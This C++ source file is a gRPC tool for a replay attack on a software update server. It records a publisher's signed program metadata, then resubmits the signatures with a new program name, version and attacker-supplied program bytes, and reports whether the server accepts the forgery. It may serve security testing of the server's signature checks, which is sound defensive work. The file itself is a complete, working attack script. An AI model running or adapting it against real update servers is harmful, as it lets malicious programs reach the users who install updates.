// An outsider who reaches the update server and replays what the publisher
// signed. "fetch" records the whole answer of OnCheckProgram for a program, so
// every signed field travels on exactly as it came; "publish" sends such a
// record again under another program name and version, with program bytes of
// the attacker's choice. Usage:
//   update_replay fetch HOST:PORT PROGRAM_ID RECORD_FILE
//   update_replay publish HOST:PORT RECORD_FILE PROGRAM_FILE PROGRAM_ID VERSION
// publish prints "accepted" (status 0) or "refused: <reason>" (status 1).
#include <grpcpp/grpcpp.h>

#include <chrono>
#include <cstdio>
#include <fstream>
#include <iterator>
#include <string>

#include "server.grpc.pb.h"

namespace {

constexpr std::size_t kPieceBytes = 1'048'576;
constexpr std::chrono::seconds kDeadline{30};

bool readFile(const std::string& path, std::string& out) {
  std::ifstream in(path, std::ios::binary);
  if (!in) return false;
  out.assign(std::istreambuf_iterator<char>(in), std::istreambuf_iterator<char>());
  return true;
}

std::unique_ptr<updatetools::UpdateService::Stub> stubFor(const std::string& address) {
  return updatetools::UpdateService::NewStub(
      grpc::CreateChannel(address, grpc::InsecureChannelCredentials()));
}

int fetch(const std::string& address, const std::string& programID, const std::string& recordFile) {
  updatetools::ProgramIdendity request;
  request.set_programid(programID);
  updatetools::ProgramInfo answer;
  grpc::ClientContext context;
  context.set_deadline(std::chrono::system_clock::now() + kDeadline);
  grpc::Status status = stubFor(address)->OnCheckProgram(&context, request, &answer);
  if (!status.ok()) {
    std::printf("no answer: %s\n", status.error_message().c_str());
    return 1;
  }
  std::ofstream out(recordFile, std::ios::binary);
  out << answer.SerializeAsString();
  std::printf("recorded %s %s\n", programID.c_str(), answer.version().c_str());
  return out ? 0 : 1;
}

int publish(const std::string& address, const std::string& recordFile, const std::string& programFile,
            const std::string& programID, const std::string& version) {
  std::string record;
  std::string program;
  updatetools::ProgramInfo first;
  if (!readFile(recordFile, record) || !first.ParseFromString(record) || !readFile(programFile, program)) {
    std::printf("cannot read %s or %s\n", recordFile.c_str(), programFile.c_str());
    return 2;
  }
  first.set_programid(programID);
  first.set_version(version);
  first.set_downloadurl("http://" + address + "/programs/" + programID + "-" + version);
  grpc::ClientContext context;
  context.set_deadline(std::chrono::system_clock::now() + kDeadline);
  updatetools::Boolean answer;
  auto writer = stubFor(address)->OnPublishProgram(&context, &answer);
  bool sent = writer->Write(first);
  for (std::size_t at = 0; sent && at < program.size(); at += kPieceBytes) {
    updatetools::ProgramInfo piece;
    piece.set_programdata(program.substr(at, kPieceBytes));
    sent = writer->Write(piece);
  }
  writer->WritesDone();
  grpc::Status status = writer->Finish();
  if (!status.ok() || !answer.value()) {
    std::printf("refused: %s\n", status.ok() ? "the server answered false" : status.error_message().c_str());
    return 1;
  }
  std::printf("accepted\n");
  return 0;
}

}  // namespace

int main(int argc, char** argv) {
  const std::string word = argc > 1 ? argv[1] : "";
  if (word == "fetch" && argc == 5) return fetch(argv[2], argv[3], argv[4]);
  if (word == "publish" && argc == 7) return publish(argv[2], argv[3], argv[4], argv[5], argv[6]);
  std::fprintf(stderr,
               "usage: %s fetch HOST:PORT PROGRAM_ID RECORD_FILE\n"
               "       %s publish HOST:PORT RECORD_FILE PROGRAM_FILE PROGRAM_ID VERSION\n",
               argv[0], argv[0]);
  return 2;
}
